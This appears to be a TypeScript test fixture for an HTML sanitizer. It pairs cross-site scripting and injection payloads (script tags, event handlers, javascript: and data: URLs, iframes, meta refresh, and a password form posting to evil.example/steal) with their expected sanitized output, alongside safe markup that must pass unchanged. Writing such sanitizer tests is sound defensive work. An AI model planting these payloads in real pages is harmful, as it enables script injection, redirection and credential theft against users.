/**
 * Markup a compromised or careless server could send in a page text: each
 * entry is the payload and the kept text or markup that must come out of it.
 */
export const unsafePayloads: readonly { readonly payload: string; readonly kept: string }[] = [
  { payload: '<p>Fares<script>window.pwned = 1</script></p>', kept: '<p>Fares</p>' },
  { payload: '<img src="https://cdn.example/x.png" onerror="window.pwned = 1">', kept: '<img src="https://cdn.example/x.png">' },
  { payload: '<img src="x" onerror="window.pwned = 1">', kept: '<img>' },
  { payload: '<a href="javascript:window.pwned = 1">Call us</a>', kept: '<a>Call us</a>' },
  { payload: '<a href=" JaVaScRiPt:window.pwned = 1">Call us</a>', kept: '<a>Call us</a>' },
  { payload: '<a href="data:text/html,<script>window.pwned=1</script>">Open</a>', kept: '<a>Open</a>' },
  { payload: '<a href="/account/delete">Relative</a>', kept: '<a>Relative</a>' },
  { payload: '<a href="vbscript:msgbox(1)">Old</a>', kept: '<a>Old</a>' },
  { payload: '<iframe src="https://evil.example/"></iframe><p>After</p>', kept: '<p>After</p>' },
  { payload: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', kept: '' },
  { payload: '<form action="https://evil.example/steal"><input name="password"><button>Go</button></form>', kept: 'Go' },
  { payload: '<p style="position:fixed;inset:0;background:url(https://evil.example/t.png)">Cover</p>', kept: '<p>Cover</p>' },
  { payload: '<style>body { display: none }</style><b>Bold</b>', kept: '<b>Bold</b>' },
  { payload: '<svg onload="window.pwned = 1"><circle r="5"></circle></svg>', kept: '' },
  { payload: '<math><mi xlink:href="javascript:window.pwned=1">x</mi></math>', kept: '' },
  { payload: '<div onclick="window.pwned = 1" onmouseover="window.pwned = 1">Hover</div>', kept: '<div>Hover</div>' },
  { payload: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Stay</p>', kept: '<p>Stay</p>' },
  { payload: '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><p>Base</p>', kept: '<p>Base</p>' },
  { payload: '<p data-track="1" class="promo" id="login">Tagged</p>', kept: '<p>Tagged</p>' },
  { payload: '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>"></p></noscript>', kept: '<p></p>' },
];

/** Markup that must come through as it is (links get the attributes that keep them outside the app). */
export const safeMarkup: readonly { readonly html: string; readonly shown: string }[] = [
  { html: '079 2658 1000<br/><b>Toll free:</b> 1800 233 7000', shown: '079 2658 1000<br><b>Toll free:</b> 1800 233 7000' },
  { html: '<ol><li>One</li><li><i>Two</i></li></ol>', shown: '<ol><li>One</li><li><i>Two</i></li></ol>' },
  {
    html: '<a href="tel:+917926581000">Call</a>',
    shown: '<a href="tel:+917926581000" target="_blank" rel="noopener noreferrer">Call</a>',
  },
  {
    html: '<a href="mailto:care@orvane.example">Mail</a>',
    shown: '<a href="mailto:care@orvane.example" target="_blank" rel="noopener noreferrer">Mail</a>',
  },
  {
    html: '<a href="https://orvane.example/terms" target="_self">Terms</a>',
    shown: '<a href="https://orvane.example/terms" target="_blank" rel="noopener noreferrer">Terms</a>',
  },
  { html: '<table><tbody><tr><td colspan="2">Cell</td></tr></tbody></table>', shown: '<table><tbody><tr><td colspan="2">Cell</td></tr></tbody></table>' },
];
